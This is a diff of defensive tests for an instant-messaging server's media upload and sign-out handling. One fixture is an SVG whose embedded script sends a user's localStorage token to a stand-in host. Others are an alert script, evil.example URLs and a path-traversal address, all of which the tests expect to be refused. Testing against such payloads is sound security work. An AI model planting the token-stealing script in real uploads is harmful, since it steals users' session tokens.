@@ -10,6 +10,7 @@ import { WsTransport, type SocketFactory } from '../../src/platform/im/ws_transp
 import { buildServer } from '../app';
 import { issueImUserSig } from './user_sig';
 import { imServerConfig } from './im_config';
+import { SEED_PASSWORD } from '../seed/users';
 
 let app: FastifyInstance;
 let base: string;
@@ -152,6 +153,99 @@ describe('IM over the WebSocket', () => {
     await until(() => (answers.length === 3 ? true : undefined));
     ws.close();
     expect(answers.map((x) => x.result.code)).toEqual([0, ImCode.INVALID_PARAMETERS, ImCode.UPLOAD_FAILED]);
+  });
+
+  /** One upload over a bare socket of a signed-in user: the answer, and the stored file as served. */
+  async function uploadRaw(mime: string, bytes: Buffer) {
+    const ws = new WebSocket(`${base.replace('http', 'ws')}/im/ws`);
+    const answers: { id: number; result: { code: number; data?: { url: string } } }[] = [];
+    ws.on('message', (d) => {
+      const f = JSON.parse(String(d));
+      if ('id' in f) answers.push(f);
+    });
+    await new Promise((r) => ws.once('open', r));
+    const sig = issueImUserSig('10003');
+    ws.send(
+      JSON.stringify({
+        id: 1,
+        op: 'login',
+        args: { userID: '10003', userSig: sig, sdkAppID: imServerConfig().appID },
+      }),
+    );
+    ws.send(JSON.stringify({ id: 2, op: 'uploadMedia', args: { mime, data: bytes.toString('base64') } }));
+    await until(() => (answers.length === 2 ? true : undefined));
+    ws.close();
+    const result = answers[1].result;
+    const served = result.data ? await fetch(base + result.data.url) : null;
+    return { code: result.code, served };
+  }
+
+  const SCRIPTED_SVG = Buffer.from(
+    '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/?"+localStorage.userToken)</script></svg>',
+  );
+
+  it.each([
+    ['image/svg+xml', SCRIPTED_SVG],
+    ['IMAGE/SVG+XML', SCRIPTED_SVG],
+    ['text/html', Buffer.from('<script>alert(1)</script>')],
+    ['application/xhtml+xml', Buffer.from('<html/>')],
+    ['image/svg', SCRIPTED_SVG],
+    ['video/x-anything', Buffer.from('<html/>')],
+  ])('refuses chat media of type %s', async (mime, bytes) => {
+    const { code, served } = await uploadRaw(mime, bytes);
+    expect(code).toBe(ImCode.UPLOAD_FAILED);
+    expect(served).toBeNull();
+  });
+
+  it.each([
+    ['image/png', Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex')],
+    ['audio/webm', Buffer.from('1a45dfa3', 'hex')],
+    ['video/mp4', Buffer.from('0000001866747970', 'hex')],
+  ])('serves chat media of type %s as itself, never as a page', async (mime, bytes) => {
+    const { code, served } = await uploadRaw(mime, bytes);
+    expect(code).toBe(0);
+    expect(served!.headers.get('content-type')).toBe(mime);
+    expect(served!.headers.get('x-content-type-options')).toBe('nosniff');
+    expect(served!.headers.get('content-security-policy')).toBe("sandbox; default-src 'none'");
+    expect(served!.headers.get('content-disposition')).toBeNull();
+  });
+
+  it('takes only its own media addresses in a message', async () => {
+    const a = await connect();
+    await a.client.login('10001', issueImUserSig('10001'));
+    const send = async (path: string) => {
+      const created = await a.client.messageManager.createImageMessage(path);
+      return (
+        await a.client.messageManager.sendMessage({ id: created.data!.id, receiver: '10002', groupID: '' })
+      ).code;
+    };
+    for (const foreign of [
+      'https://evil.example/p.png',
+      `${base}@evil.example/p.png`,
+      `${base}/im/media/000000000000000000000000`,
+      `${base}/seed-media/../h5/x`,
+    ]) {
+      expect([foreign, await send(foreign)]).toEqual([foreign, ImCode.INVALID_PARAMETERS]);
+    }
+    expect(await send(`${base}/seed-media/picture/1.svg?width=10&height=10`)).toBe(0);
+  });
+
+  it('ends the chat signature of a session at sign-out', async () => {
+    const login = await (
+      await fetch(`${base}/auth/login?auth_identify=13800138001&auth_password=${SEED_PASSWORD}`, {
+        method: 'POST',
+      })
+    ).json();
+    const sig = login.data.im_tencent_sign;
+    const a = await connect();
+    expect((await a.client.login('10001', sig)).code).toBe(0);
+    await a.client.logout();
+    await fetch(`${base}/auth/logout`, {
+      method: 'POST',
+      headers: { authorization: `Bearer ${login.data.token}` },
+    });
+    const b = await connect();
+    expect((await b.client.login('10001', sig)).code).toBe(ImCode.USER_SIG_INVALID);
   });
 
   it('offers test controls: a message from another user, an injected failure, a kick and the state', async () => {
